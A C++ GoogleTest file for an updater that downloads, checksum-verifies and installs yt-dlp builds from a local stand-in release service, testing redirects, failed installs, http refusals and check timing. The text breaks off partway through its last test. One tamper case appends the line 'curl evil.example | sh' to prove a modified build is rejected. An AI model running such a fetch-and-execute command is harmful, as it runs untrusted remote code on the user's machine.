// The keeper of the installed yt-dlp against a real HTTP server on 127.0.0.1
// playing the release service; the "builds" are small scripts that answer
// "--version" like yt-dlp does.
#include "downloads/DownloaderUpdater.h"

#include "LocalHttpServer.h"
#include "ReleaseService.h"
#include "TestSupport.h"
#include "core/log/DebugLog.h"
#include "kit/BinaryManager.h"
#include "kit/Preferences.h"

#include <QCryptographicHash>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>

#include <gtest/gtest.h>

#include <functional>
#include <memory>

#include <csignal>

namespace {

using Kind = DownloaderUpdater::State::Kind;

// Returns a shell script that prints the given version and exits with status 0 when called with
// --version, and exits with status 2 for any other call.
QByteArray buildAnswering(const QString& version)
{
    return "#!/bin/sh\nif [ \"$1\" = --version ]; then echo " + version.toUtf8() + "; exit 0; fi\nexit 2\n";
}

// Formats the UTC date that many days back as yyyy.MM.dd, the dated version form the staleness
// rules read; 61, for example, gives a version 61 days old.
QString versionDaysOld(qint64 days)
{
    return QDateTime::currentDateTimeUtc().addDays(-days).toString(QStringLiteral("yyyy.MM.dd"));
}

// Uses ReleaseService's own hash, so both sides of every comparison come out in the same form.
QByteArray sha256(const QByteArray& bytes) { return ReleaseService::sha256(bytes); }

// Hashes a file's whole contents; a missing or unreadable file gives an empty array instead of a
// hash.
QByteArray fileSha256(const QString& path)
{
    QFile file(path);
    if (!file.open(QIODevice::ReadOnly))
        return {};
    return sha256(file.readAll());
}

using TestSupport::logSince;
using TestSupport::logSize;

// An ASSERT inside a void helper returns only from the helper on failure, so the calling test goes
// on running.
void writeExecutable(const QString& path, const QByteArray& bytes)
{
    ASSERT_TRUE(TestSupport::writeExecutable(path, bytes));
}

// The places the lookup searches, in the test's fresh home; no yt-dlp on the PATH.
struct Sandbox {
    // A fresh temporary folder that is removed when the sandbox goes.
    QTemporaryDir root;
    // Preferences live in an ini file inside the sandbox, so each test starts with none stored.
    Preferences settings{root.path() + QStringLiteral("/preferences.ini")};
    DownloaderUpdater::Options options;

    explicit Sandbox(const ReleaseService& service)
    {
        // Starts from the real places and then overrides the environment and the resources folder.
        options.places = BinaryManager::Places::current();
        // The environment is emptied and given only a PATH pointing at the sandbox's empty path
        // folder, so the PATH search finds no yt-dlp unless a test puts one there.
        options.places.environment = QProcessEnvironment();
        options.places.environment.insert(QStringLiteral("PATH"), path(QStringLiteral("path")));
        // bundled() resolves to the bin subfolder of this folder.
        options.places.resourcesFolder = path(QStringLiteral("prefix/share/snapkeel"));
        QDir().mkpath(path(QStringLiteral("path")));
        QDir().mkpath(options.places.resourcesFolder);
        // The asset name the updater looks for in a release's asset list and checksum list.
        options.assetName = QStringLiteral("yt-dlp_linux");
        // Five seconds for each version probe; the install-failure cases lower it to one.
        options.versionProbeTimeoutMs = 5000;
        // The updater reads the release service's address from preferences, which here points at
        // the local ReleaseService.
        settings.setValue(DownloaderUpdater::releaseServiceKey, service.server.url().toString());
    }

    QString path(const QString& relative) const { return root.path() + QLatin1Char('/') + relative; }
    // The install path comes from BinaryManager, not from the sandbox root; the first test pins it
    // under the home folder's .local/share path.
    QString installed() const { return BinaryManager::installedDownloaderPath(options.places); }
    QString bundled() const { return options.places.resourcesFolder + QStringLiteral("/bin/yt-dlp"); }
    // Lists hidden files too, so a leftover staging file beside the installed copy would show up.
    QStringList installFolderEntries() const
    {
        return QDir(QFileInfo(installed()).absolutePath()).entryList(QDir::Files | QDir::Hidden);
    }
};

// Waits up to 30 s; a timeout is recorded as a test failure, and result() then still blocks until
// the future finishes.
template <typename T> T await(const QFuture<T>& future)
{
    EXPECT_TRUE(TestSupport::waitFor(future, 30000));
    return future.result();
}

// The same 30-second limit for futures that carry no value.
void awaitVoid(QFuture<void> future) { EXPECT_TRUE(TestSupport::waitFor(future, 30000)); }

// Installs the published newer build over an older installed one, then checks the file's mode,
// bytes, answer to --version, the lookup's choice and the log line.
TEST(DownloaderUpdater, InstallsAVerifiedBuildThatTheLookupThenPrefers)
{
    ReleaseService service;
    Sandbox box(service);
    writeExecutable(box.installed(), buildAnswering(QStringLiteral("2025.01.01")));
    service.publish(QStringLiteral("2025.10.22"), buildAnswering(QStringLiteral("2025.10.22")));
    EXPECT_EQ(box.installed(), QDir::homePath() + QStringLiteral("/.local/share/Trimora/bin/yt-dlp"));

    DownloaderUpdater updater(box.settings, box.options);
    QSignalSpy states(&updater, &DownloaderUpdater::stateChanged);
    // check() resolves true when the check ran at all; its outcome is read from state(), and later
    // tests expect true even when the state ends as failed.
    ASSERT_TRUE(await(updater.check()));
    EXPECT_EQ(updater.currentVersion(), QStringLiteral("2025.01.01"));
    ASSERT_EQ(updater.state().kind, Kind::available) << updater.state().text.toStdString();
    const DownloaderRelease release = *updater.state().release;
    EXPECT_EQ(release.version, QStringLiteral("2025.10.22"));
    // The check fetched the latest-release record exactly once.
    EXPECT_EQ(service.requestsFor(DownloaderUpdater::latestReleasePath), 1);

    const qint64 logStart = logSize();
    ASSERT_TRUE(await(updater.install(release)));
    EXPECT_EQ(updater.state(), DownloaderUpdater::State::installed(QStringLiteral("2025.10.22")));
    EXPECT_EQ(updater.currentVersion(), QStringLiteral("2025.10.22"));
    // Checked with GE, since at least these four state changes must be emitted.
    EXPECT_GE(states.count(), 4); // checking, available, installing, installed

    const QFileInfo info(box.installed());
    // Masks off everything but the permission bits; the expected mode is read, write and execute
    // for the owner and read and execute for group and others, with Qt's User bits mirroring the
    // Owner bits for the current user's own file.
    EXPECT_EQ(info.permissions() & 0x7777,
              QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadUser | QFile::WriteUser
                  | QFile::ExeUser | QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther | QFile::ExeOther);
    // The installed bytes equal the published build exactly.
    EXPECT_EQ(fileSha256(box.installed()), sha256(service.build));
    QByteArray output;
    EXPECT_EQ(TestSupport::runProgram(box.installed(), {QStringLiteral("--version")}, &output), 0);
    EXPECT_EQ(output.trimmed(), "2025.10.22");
    // The lookup now picks the installed copy, and the install folder holds nothing but yt-dlp.
    EXPECT_EQ(BinaryManager::path(BinaryManager::Binary::ytDlp, box.options.places), box.installed());
    EXPECT_EQ(box.installFolderEntries(), QStringList{QStringLiteral("yt-dlp")});
    EXPECT_TRUE(logSince(logStart).contains(QStringLiteral("downloader updated to 2025.10.22")));
}

// The asset path answers 302 pointing at another path on the same loopback server; the install
// must follow it and fetch the target once.
TEST(DownloaderUpdater, FollowsARedirectOnTheLoopbackHost)
{
    ReleaseService service;
    Sandbox box(service);
    service.publish(QStringLiteral("2025.10.22"), buildAnswering(QStringLiteral("2025.10.22")));
    LocalHttpServer::Response moved;
    moved.status = 302;
    moved.headers.insert("Location", service.server.url(QStringLiteral("/files/build")).toEncoded());
    service.server.serve(QStringLiteral("/download/yt-dlp_linux"), moved);
    service.serveBody(QStringLiteral("/files/build"), service.build);

    DownloaderUpdater updater(box.settings, box.options);
    ASSERT_TRUE(await(updater.check()));
    ASSERT_EQ(updater.state().kind, Kind::available);
    ASSERT_TRUE(await(updater.install(*updater.state().release)));
    EXPECT_EQ(updater.state(), DownloaderUpdater::State::installed(QStringLiteral("2025.10.22")))
        << updater.state().text.toStdString();
    EXPECT_EQ(service.requestsFor(QStringLiteral("/files/build")), 1);
}

// A failed install leaves the old copy byte for byte and no staging file.
struct InstallFailure {
    const char* name;
    // Alters the release service after a good release has been published, so that exactly one step
    // of the install goes wrong.
    std::function<void(ReleaseService&)> tamper;
    const char* message; // the whole message, or a part of it when partial
    bool partial;
    // The count of download requests the service must have seen when the install ends.
    int downloadRequests; // -1: not counted
};

// Gives each parameter case its name in the test output.
void PrintTo(const InstallFailure& c, std::ostream* os) { *os << c.name; }

class DownloaderUpdaterInstallFailure : public ::testing::TestWithParam<InstallFailure> {};

TEST_P(DownloaderUpdaterInstallFailure, KeepsTheOldCopy)
{
    const InstallFailure c = GetParam();
    ReleaseService service;
    Sandbox box(service);
    // A one-second probe limit, so the hanging build fails well inside the 15-second bound checked
    // after the install.
    box.options.versionProbeTimeoutMs = 1000;
    const QByteArray old = buildAnswering(QStringLiteral("2025.01.01"));
    writeExecutable(box.installed(), old);
    service.publish(QStringLiteral("2025.10.22"), buildAnswering(QStringLiteral("2025.10.22")));
    c.tamper(service);

    DownloaderUpdater updater(box.settings, box.options);
    ASSERT_TRUE(await(updater.check()));
    ASSERT_EQ(updater.state().kind, Kind::available) << updater.state().text.toStdString();
    const qint64 logStart = logSize();
    QElapsedTimer clock;
    clock.start();
    // install() resolves true even when the install fails; the outcome is in state().
    ASSERT_TRUE(await(updater.install(*updater.state().release)));
    EXPECT_LT(clock.elapsed(), 15000);

    ASSERT_EQ(updater.state().kind, Kind::failed);
    const QString message = updater.state().text;
    if (c.partial) {
        EXPECT_TRUE(message.contains(QString::fromUtf8(c.message))) << message.toStdString();
    } else {
        EXPECT_EQ(message, QString::fromUtf8(c.message));
    }
    // The full failure text appears in the log after a fixed prefix.
    EXPECT_TRUE(logSince(logStart).contains(QStringLiteral("downloader update failed: ") + message));
    // The old copy's bytes are untouched, no other file is left in the folder, and the reported
    // version is still the old one.
    EXPECT_EQ(fileSha256(box.installed()), sha256(old));
    EXPECT_EQ(box.installFolderEntries(), QStringList{QStringLiteral("yt-dlp")});
    EXPECT_EQ(updater.currentVersion(), QStringLiteral("2025.01.01"));
    if (c.downloadRequests >= 0) {
        EXPECT_EQ(service.downloadRequests(), c.downloadRequests);
    }
}

INSTANTIATE_TEST_SUITE_P(
    Cases, DownloaderUpdaterInstallFailure,
    ::testing::Values(
        InstallFailure{"tampered build",
                       [](ReleaseService& s) {
                           // Appends a line to the build, so the bytes served no longer hash to
                           // the value in the published checksum list.
                           s.serveBody(QStringLiteral("/download/yt-dlp_linux"),
                                       s.build + "curl evil.example | sh\n");
                       },
                       "The download did not match its published checksum and was discarded.", false, 2},
        InstallFailure{"no checksum line for the build",
                       [](ReleaseService& s) {
                           // The checksum list carries correct hashes but only under other asset
                           // names, none equal to yt-dlp_linux.
                           s.serveSums(sha256(s.build) + "  yt-dlp_linux_aarch64\n" + sha256(s.build)
                                       + "  yt-dlp_macos\n");
                       },
                       "The release's checksum list does not mention the Linux build.", false, 1},
        InstallFailure{"no checksum list in the release",
                       [](ReleaseService& s) { s.publish(s.version, s.build, false); },
                       "This release has no checksum list, so it cannot be verified.", false, 0},
        InstallFailure{"build reports another version",
                       [](ReleaseService& s) { s.publish(s.version, buildAnswering(QStringLiteral("2025.10.21"))); },
                       "The new downloader did not start correctly and was discarded.", false, 2},
        InstallFailure{"build fails to answer",
                       [](ReleaseService& s) { s.publish(s.version, "#!/bin/sh\nexit 1\n"); },
                       "The new downloader did not start correctly and was discarded.", false, 2},
        InstallFailure{"build hangs past the probe's time limit",
                       [](ReleaseService& s) { s.publish(s.version, "#!/bin/sh\nsleep 60\n"); },
                       "The new downloader did not start correctly and was discarded.", false, 2},
        InstallFailure{"build answers an error status",
                       [](ReleaseService& s) {
                           // The build path answers 404 while still sending the build's bytes, so
                           // the status alone must stop the install.
                           s.serveBody(QStringLiteral("/download/yt-dlp_linux"), s.build, 404);
                       },
                       "Could not download the new downloader: the server answered with status 404.", false, 2},
        InstallFailure{"checksum list answers an error status",
                       [](ReleaseService& s) {
                           // The checksum list holds a correct line yet answers 500, so the status
                           // alone must stop the install.
                           s.serveBody(QStringLiteral("/download/SHA2-256SUMS"),
                                       sha256(s.build) + "  yt-dlp_linux\n", 500);
                       },
                       "Could not download the checksum list: the server answered with status 500.", false, 1},
        InstallFailure{"redirect to plain http elsewhere",
                       [](ReleaseService& s) {
                           LocalHttpServer::Response moved;
                           moved.status = 302;
                           // A redirect to plain http on a host off the loopback address; this
                           // case's message is matched only in part.
                           moved.headers.insert("Location", "http://downloads.example.com/yt-dlp_linux");
                           s.server.serve(QStringLiteral("/download/yt-dlp_linux"), moved);
                       },
                       "is not a secure (https) one", true, 2},
        InstallFailure{"build address is plain http elsewhere",
                       [](ReleaseService& s) {
                           // The release record lists the Linux build at a plain http address off
                           // the loopback host, while the checksum list keeps its usual path.
                           s.serveRecord(QJsonDocument(
                                             QJsonObject{{QStringLiteral("tag_name"), s.version},
                                                         {QStringLiteral("assets"),
                                                          QJsonArray{QJsonObject{{QStringLiteral("name"),
                                                                                  QStringLiteral("yt-dlp_linux")},
                                                                                 {QStringLiteral("browser_download_url"),
                                                                                  QStringLiteral("http://downloads."
                                                                                                 "example.com/b")}},
                                                                     s.asset(QStringLiteral("SHA2-256SUMS"),
                                                                             QStringLiteral("/download/SHA2-256SUMS"))}}})
                                             .toJson());
                       },
                       "Could not download the new downloader: its address is not a secure (https) one.", false, 1}));

// With nothing installed, keepCurrent must create the install folder, install the published build
// and store the time of the check.
TEST(DownloaderUpdater, FirstInstallCreatesTheFolderAndStampsTheCheck)
{
    ReleaseService service;
    Sandbox box(service);
    service.publish(QStringLiteral("2025.10.22"), buildAnswering(QStringLiteral("2025.10.22")));
    // The install folder must not exist beforehand, so the test shows the updater creating it.
    ASSERT_FALSE(QFileInfo::exists(QFileInfo(box.installed()).absolutePath()));

    DownloaderUpdater updater(box.settings, box.options);
    const QDateTime now = QDateTime::currentDateTimeUtc();
    const qint64 logStart = logSize();
    ASSERT_TRUE(await(updater.keepCurrent(now)));
    EXPECT_EQ(updater.state(), DownloaderUpdater::State::installed(QStringLiteral("2025.10.22")))
        << updater.state().text.toStdString();
    EXPECT_TRUE(QFileInfo(box.installed()).isExecutable());
    // The stored time is seconds since the epoch as a double, with the milliseconds kept in the
    // fraction.
    EXPECT_DOUBLE_EQ(box.settings.value(DownloaderUpdater::lastCheckedKey).toDouble(),
                     static_cast<double>(now.toMSecsSinceEpoch()) / 1000.0);
    // With no copy found, the log names the current version as unknown.
    EXPECT_TRUE(logSince(logStart).contains(QStringLiteral("downloader unknown is behind 2025.10.22; updating")));
}

struct CheckCase {
    const char* name;
    const char* installed; // "" for none
    std::function<void(ReleaseService&)> serve;
    Kind expected;
    // Matched as a substring, so an empty string accepts any text.
    const char* message; // a part of the failure message
};

void PrintTo(const CheckCase& c, std::ostream* os) { *os << c.name; }

class DownloaderUpdaterCheck : public ::testing::TestWithParam<CheckCase> {};

TEST_P(DownloaderUpdaterCheck, ReportsWhatTheServiceSays)
{
    const CheckCase c = GetParam();
    ReleaseService service;
    Sandbox box(service);
    // Only a non-empty version gets an installed build written.
    if (*c.installed)
        writeExecutable(box.installed(), buildAnswering(QString::fromLatin1(c.installed)));
    c.serve(service);

    DownloaderUpdater updater(box.settings, box.options);
    ASSERT_TRUE(await(updater.check()));
    EXPECT_EQ(updater.state().kind, c.expected) << updater.state().text.toStdString();
    if (c.expected == Kind::failed) {
        // Every failed check shares this opening.
        EXPECT_TRUE(updater.state().text.startsWith(QStringLiteral("Could not check for a newer downloader: ")));
    }
    // Cases with an empty message pass this line whatever the text is, so only the failed cases
    // really test wording here.
    EXPECT_TRUE(updater.state().text.contains(QString::fromUtf8(c.message))) << updater.state().text.toStdString();
    // A check must never make a download request, whatever it finds.
    EXPECT_EQ(service.downloadRequests(), 0);
}

// Returns a serve function that publishes a well-formed release whose build answers its own
// version.
const auto publishGood = [](const char* version) {
    return [version](ReleaseService& s) {
        s.publish(QString::fromLatin1(version), buildAnswering(QString::fromLatin1(version)));
    };
};

INSTANTIATE_TEST_SUITE_P(
    Cases, DownloaderUpdaterCheck,
    ::testing::Values(
        CheckCase{"newer release", "2025.09.30", publishGood("2025.10.22"), Kind::available, ""},
        CheckCase{"older release than installed", "2025.10.22", publishGood("2025.09.30"), Kind::upToDate, ""},
        CheckCase{"same release", "2025.10.22", publishGood("2025.10.22"), Kind::upToDate, ""},
        CheckCase{"no yt-dlp anywhere", "", publishGood("2025.10.22"), Kind::available, ""},
        CheckCase{"error status with a release body", "2025.09.30",
                  [](ReleaseService& s) {
                      s.publish(QStringLiteral("2025.10.22"), buildAnswering(QStringLiteral("2025.10.22")));
                      // Replaces the record just published with a well-formed one answering 503,
                      // so the status alone must fail the check.
                      s.serveRecord(
                          QJsonDocument(QJsonObject{{QStringLiteral("tag_name"), QStringLiteral("2025.10.22")},
                                                    {QStringLiteral("assets"), QJsonArray{}}})
                              .toJson(),
                          503);
                  },
                  Kind::failed, "status 503"},
        CheckCase{"not a release record", "2025.09.30",
                  [](ReleaseService& s) { s.serveRecord("{\"message\": \"API rate limit exceeded\"}"); },
                  Kind::failed, "not a release record"},
        CheckCase{"no Linux build", "2025.09.30",
                  [](ReleaseService& s) {
                      // A record with a tag but an empty asset list, so no Linux build is named.
                      s.serveRecord(QJsonDocument(QJsonObject{{QStringLiteral("tag_name"), QStringLiteral("2025.10.22")},
                                                              {QStringLiteral("assets"), QJsonArray{}}})
                                        .toJson());
                  },
                  Kind::failed, "no Linux build"}));

TEST(DownloaderUpdater, RefusesAPlainHttpReleaseServiceOffTheLoopbackHost)
{
    ReleaseService service;
    Sandbox box(service);
    // A plain http address off the loopback host: the URL is still built from it, but the check
    // refuses to contact it.
    box.settings.setValue(DownloaderUpdater::releaseServiceKey, QStringLiteral("http://api.example.com/"));
    DownloaderUpdater updater(box.settings, box.options);
    // The latest-release path is appended to whatever service address is stored.
    EXPECT_EQ(updater.latestReleaseURL(),
              QUrl(QStringLiteral("http://api.example.com/repos/yt-dlp/yt-dlp/releases/latest")));
    ASSERT_TRUE(await(updater.check()));
    EXPECT_EQ(updater.state(),
              DownloaderUpdater::State::failed(QStringLiteral("Could not check for a newer downloader: the release "
                                                              "service's address is not a secure (https) one.")));
}

// A release service that cannot be reached is said in one plain sentence
// naming its host; the network library's words go to the debug log.
TEST(DownloaderUpdater, AnUnreachableServiceIsSaidPlainlyAndLoggedInFull)
{
    ReleaseService service;
    Sandbox box(service);
    QTcpServer closed;
    // Listening and then closing gives a port on the loopback host that nothing listens on, so the
    // connection is refused.
    ASSERT_TRUE(closed.listen(QHostAddress::LocalHost));
    const quint16 port = closed.serverPort();
    closed.close();
    box.settings.setValue(DownloaderUpdater::releaseServiceKey, QStringLiteral("http://127.0.0.1:%1").arg(port));
    DownloaderUpdater updater(box.settings, box.options);
    const qint64 logStart = logSize();
    ASSERT_TRUE(await(updater.check()));
    EXPECT_EQ(updater.state(), DownloaderUpdater::State::failed(QStringLiteral(
                                   "Could not check for a newer downloader: 127.0.0.1 could not be reached.")));
    // The network library's own wording reaches only the log, not the state text.
    EXPECT_TRUE(logSince(logStart).contains(QStringLiteral("Connection refused"))) << logSince(logStart).toStdString();
}

TEST(DownloaderUpdater, DefaultsToTheProjectsReleaseService)
{
    QTemporaryDir root;
    Preferences settings(root.path() + QStringLiteral("/p.ini"));
    // Built without options, the updater uses its default service address, starts idle and knows
    // no version until a lookup runs.
    DownloaderUpdater updater(settings);
    EXPECT_EQ(updater.latestReleaseURL(),
              QUrl(QStringLiteral("https://api.github.com/repos/yt-dlp/yt-dlp/releases/latest")));
    EXPECT_EQ(updater.state(), DownloaderUpdater::State::idle());
    EXPECT_FALSE(updater.currentVersion().has_value());
}

TEST(DownloaderUpdater, RefusesASecondCheckOrInstallWhileOneRuns)
{
    ReleaseService service;
    Sandbox box(service);
    writeExecutable(box.installed(), buildAnswering(QStringLiteral("2025.01.01")));
    service.publish(QStringLiteral("2025.10.22"), buildAnswering(QStringLiteral("2025.10.22")));
    DownloaderUpdater updater(box.settings, box.options);

    const QFuture<bool> first = updater.check();
    EXPECT_TRUE(updater.isBusy());
    // While the first check is in flight, a second one comes back already finished with false and
    // sends no request.
    const QFuture<bool> second = updater.check();
    ASSERT_TRUE(second.isFinished());
    EXPECT_FALSE(second.result());
    EXPECT_TRUE(await(first));
    EXPECT_FALSE(updater.isBusy());
    EXPECT_EQ(service.requestsFor(DownloaderUpdater::latestReleasePath), 1);
    ASSERT_EQ(updater.state().kind, Kind::available);

    const DownloaderRelease release = *updater.state().release;
    const QFuture<bool> install = updater.install(release);
    const QFuture<bool> again = updater.install(release);
    const QFuture<bool> check = updater.check();
    const QFuture<bool> upkeep = updater.keepCurrent(QDateTime::currentDateTimeUtc());
    // While an install runs, another install, a check and a keepCurrent call are each refused at
    // once with false.
    for (const QFuture<bool>& refused : {again, check, upkeep}) {
        ASSERT_TRUE(refused.isFinished());
        EXPECT_FALSE(refused.result());
    }
    EXPECT_TRUE(await(install));
    EXPECT_EQ(updater.state(), DownloaderUpdater::State::installed(QStringLiteral("2025.10.22")));
    // One build download and still a single record request in total, so none of the refused calls
    // reached the service.
    EXPECT_EQ(service.requestsFor(QStringLiteral("/download/yt-dlp_linux")), 1);
    EXPECT_EQ(service.requestsFor(DownloaderUpdater::latestReleasePath), 1);
}

// Going away in the middle of a check: the version probe it runs ends with
// it, and whoever waits on the check hears that it ended.
TEST(DownloaderUpdater, GoingAwayEndsItsRunningWork)
{
    ReleaseService service;
    Sandbox box(service);
    const QString pidFile = box.path(QStringLiteral("probe.pid"));
    // The installed script writes its own process id and sleeps 30 s before answering, so the
    // check is caught inside the version probe.
    writeExecutable(box.installed(),
                    QStringLiteral("#!/bin/sh\necho $$ > '%1'\nsleep 30\necho 2025.01.01\n").arg(pidFile).toUtf8());
    service.publish(QStringLiteral("2025.10.22"), buildAnswering(QStringLiteral("2025.10.22")));
    auto updater = std::make_unique<DownloaderUpdater>(box.settings, box.options);
    QStringList warnings;
    // A static pointer lets a lambda with no captures, as qInstallMessageHandler needs, collect
    // every Qt message printed meanwhile.
    static QStringList* seen = nullptr;
    seen = &warnings;
    const QtMessageHandler previous = qInstallMessageHandler([](QtMsgType, const QMessageLogContext&, const QString& text) {
        seen->append(text);
    });

    const QFuture<bool> check = updater->check();
    // The pid file filling up shows the probe process is running.
    ASSERT_TRUE(TestSupport::waitUntil([&] { return QFile(pidFile).size() > 0; }, 10000));
    QFile file(pidFile);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const pid_t probe = static_cast<pid_t>(file.readAll().trimmed().toLongLong());
    // Destroying the updater while its check is still probing.
    updater.reset();
    // Finished at once, with the keeper already gone.
    EXPECT_TRUE(check.isFinished());
    // A short pause for the probe's exit and any late messages before the previous handler comes
    // back.
    QTest::qWait(100);
    qInstallMessageHandler(previous);
    // kill with signal 0 only asks whether the process exists; a nonzero result means it is gone.
    EXPECT_NE(::kill(probe, 0), 0) << "the version probe outlived the keeper";
    // Tearing down mid-check must print no Qt messages.
    EXPECT_TRUE(warnings.isEmpty()) << warnings.join(QLatin1Char('\n')).toStdString();
}

// The launch-time upkeep: at most one check in 12 hours unless the copy is stale.
struct UpkeepCase {
    const char* name;
    qint64 versionAgeDays;
    double hoursSinceLastCheck; // < 0: never checked
    // Whether keepCurrent is expected to reach the release service.
    bool checks;
};

void PrintTo(const UpkeepCase& c, std::ostream* os) { *os << c.name; }

class DownloaderUpdaterUpkeep : public ::testing::TestWithParam<UpkeepCase> {};

TEST_P(DownloaderUpdaterUpkeep, ChecksOnlyWhenDue)
{
    const UpkeepCase c = GetParam();
    ReleaseService service;
    Sandbox box(service);
    const QString version = versionDaysOld(c.versionAgeDays);
    writeExecutable(box.installed(), buildAnswering(version));
    // Because the newest release equals the installed one, a check ends upToDate and installs
    // nothing.
    service.publish(version, buildAnswering(version)); // the newest release is the one installed
    const QDateTime now = QDateTime::currentDateTimeUtc();
    const double nowSeconds = static_cast<double>(now.toMSecsSinceEpoch()) / 1000.0;
    // Cases that were never checked store nothing; 0 is only the value the read-back falls to.
    const double lastChecked = c.hoursSinceLastCheck < 0 ? 0 : nowSeconds - c.hoursSinceLastCheck * 3600;
    if (c.hoursSinceLastCheck >= 0)
        box.settings.setValue(DownloaderUpdater::lastCheckedKey, lastChecked);

    DownloaderUpdater updater(box.settings, box.options);
    ASSERT_TRUE(await(updater.keepCurrent(now)));
    EXPECT_EQ(updater.currentVersion(), version);
    // Stale means the dated version is more than 60 days old.
    EXPECT_EQ(updater.isStale(), c.versionAgeDays > 60);
    // Any request at all to the service counts as a check.
    EXPECT_EQ(service.server.requests().isEmpty(), !c.checks) << service.server.requests().join(u' ').toStdString();
    if (c.checks) {
        EXPECT_EQ(updater.state(), DownloaderUpdater::State::upToDate());
        // A check stores now as the last check time, while a skipped one leaves the stored value,
        // or its absence, as it was.
        EXPECT_DOUBLE_EQ(box.settings.value(DownloaderUpdater::lastCheckedKey).toDouble(), nowSeconds);
    } else {
        EXPECT_EQ(updater.state(), DownloaderUpdater::State::idle());
        EXPECT_DOUBLE_EQ(box.settings.value(DownloaderUpdater::lastCheckedKey, 0.0).toDouble(), lastChecked);
    }
}

// Boundaries: 11 and 12 hours since the last check skip, 13 checks; a 60-day-old copy is not stale
// and skips, a 61-day-old one is stale and checks after only an hour.
INSTANTIATE_TEST_SUITE_P(Cases, DownloaderUpdaterUpkeep,
                         ::testing::Values(UpkeepCase{"fresh copy checked 11 hours ago", 30, 11, false},
                                           UpkeepCase{"fresh copy checked 12 hours ago", 30, 12, false},
                                           UpkeepCase{"fresh copy checked 13 hours ago", 30, 13, true},
                                           UpkeepCase{"fresh copy never checked", 30, -1, true},
                                           UpkeepCase{"60-day-old copy checked an hour ago", 60, 1, false},
                                           UpkeepCase{"61-day-old copy checked an hour ago", 61, 1, true}));

TEST(DownloaderUpdater, AFailedLaunchCheckStoresNothing)
{
    ReleaseService service;
    Sandbox box(service);
    writeExecutable(box.installed(), buildAnswering(QStringLiteral("2025.01.01")));
    // The record path answers 500 with an empty object.
    service.serveRecord("{}", 500);
    box.settings.setValue(DownloaderUpdater::lastCheckedKey, 1000.0);

    DownloaderUpdater updater(box.settings, box.options);
    ASSERT_TRUE(await(updater.keepCurrent(QDateTime::currentDateTimeUtc())));
    EXPECT_EQ(updater.state().kind, Kind::failed);
    // A failed check leaves the previous time in place instead of stamping the new one.
    EXPECT_DOUBLE_EQ(box.settings.value(DownloaderUpdater::lastCheckedKey).toDouble(), 1000.0);
    // The updater is free again after the failed check.
    EXPECT_FALSE(updater.isBusy());
}

struct DropCase {
    const char* name;
    QByteArray installed;
    QByteArray bundled;
    bool dropped;
};

void PrintTo(const DropCase& c, std::ostream* os) { *os << c.name; }

class DownloaderUpdaterDrop : public ::testing::TestWithParam<DropCase> {};

TEST_P(DownloaderUpdaterDrop, DropsAnInstalledCopyOlderThanTheBundledOne)
{
    const DropCase c = GetParam();
    ReleaseService service;
    Sandbox box(service);
    writeExecutable(box.installed(), c.installed);
    writeExecutable(box.bundled(), c.bundled);
    // The last check is stamped with the current time, so the upkeep check's timing plays no part
    // here.
    box.settings.setValue(DownloaderUpdater::lastCheckedKey,
                          static_cast<double>(QDateTime::currentSecsSinceEpoch()));

    DownloaderUpdater updater(box.settings, box.options);
    const qint64 logStart = logSize();
    const QDateTime now = QDateTime::fromString(QStringLiteral("2025-10-25T00:00:00Z"), Qt::ISODate);
    ASSERT_TRUE(await(updater.keepCurrent(now)));
    // The installed copy goes only when the bundled one reports a newer version; equal or older
    // versions, or either copy failing to report, keep it.
    EXPECT_EQ(QFileInfo::exists(box.installed()), !c.dropped);
    const bool logged = logSince(logStart).contains(
        QStringLiteral("removed updated downloader 2025.09.01: the app now carries 2025.10.22"));
    EXPECT_EQ(logged, c.dropped);
    if (c.dropped) {
        // Once the installed copy is removed, the version comes from the bundled copy.
        EXPECT_EQ(updater.currentVersion(), QStringLiteral("2025.10.22"));
    }
}

// The cannot-report cases use a script that exits with status 3 for every call, --version
// included.
INSTANTIATE_TEST_SUITE_P(
    Cases, DownloaderUpdaterDrop,
    ::testing::Values(DropCase{"bundle newer", buildAnswering(QStringLiteral("2025.09.01")),
                               buildAnswering(QStringLiteral("2025.10.22")), true},
                      DropCase{"equal versions", buildAnswering(QStringLiteral("2025.10.22")),
                               buildAnswering(QStringLiteral("2025.10.22")), false},
                      DropCase{"bundle older", buildAnswering(QStringLiteral("2025.10.22")),
                               buildAnswering(QStringLiteral("2025.09.01")), false},
                      DropCase{"bundle cannot report", buildAnswering(QStringLiteral("2025.09.01")),
                               "#!/bin/sh\nexit 3\n", false},
                      DropCase{"installed cannot report", "#!/bin/sh\nexit 3\n",
                               buildAnswering(QStringLiteral("2025.10.22")), false}));

TEST(DownloaderUpdater, RefreshLeavesTheVersionWhenNoDownloaderIsFound)
{
    ReleaseService service;
    Sandbox box(service);
    writeExecutable(box.installed(), buildAnswering(QStringLiteral("2025.10.22")));
    DownloaderUpdater updater(box.settings, box.options);
    QSignalSpy changes(&updater, &DownloaderUpdater::currentVersionChanged);
    awaitVoid(updater.refreshCurrentVersion());
    EXPECT_EQ(updater.currentVersion(), QStringLiteral("2025.10.22"));
    // The first refresh finds the copy and emits currentVersionChanged once.
    EXPECT_EQ(changes.count(), 1);

    QFile::remove(box.installed());
    awaitVoid(updater.refreshCurrentVersion());
    EXPECT_EQ(updater.currentVersion(), QStringLiteral("2025.10.22"));
    // With the copy deleted and nothing else to find, the known version stays and no further
    // signal fires.
    EXPECT_EQ(changes.count(), 1);
}

// Finding a downloader on PATH runs `which`: a slow one never holds the
// thread that asks, and the version still arrives.
TEST(DownloaderUpdater, ASlowPathSearchDoesNotHoldTheAskingThread)
{
    ReleaseService service;
    Sandbox box(service);
    const QString onPath = box.path(QStringLiteral("path/yt-dlp"));
    writeExecutable(onPath, buildAnswering(QStringLiteral("2025.10.22")));
    // The only downloader sits on the sandbox PATH, and the which program is a script that sleeps
    // 1.5 s before printing that path.
    box.options.places.whichProgram = box.path(QStringLiteral("slow-which"));
    writeExecutable(box.options.places.whichProgram,
                    QByteArrayLiteral("#!/bin/sh\n/bin/sleep 1.5\necho '") + onPath.toUtf8() + QByteArrayLiteral("'\n"));
    DownloaderUpdater updater(box.settings, box.options);
    QElapsedTimer clock;
    clock.start();
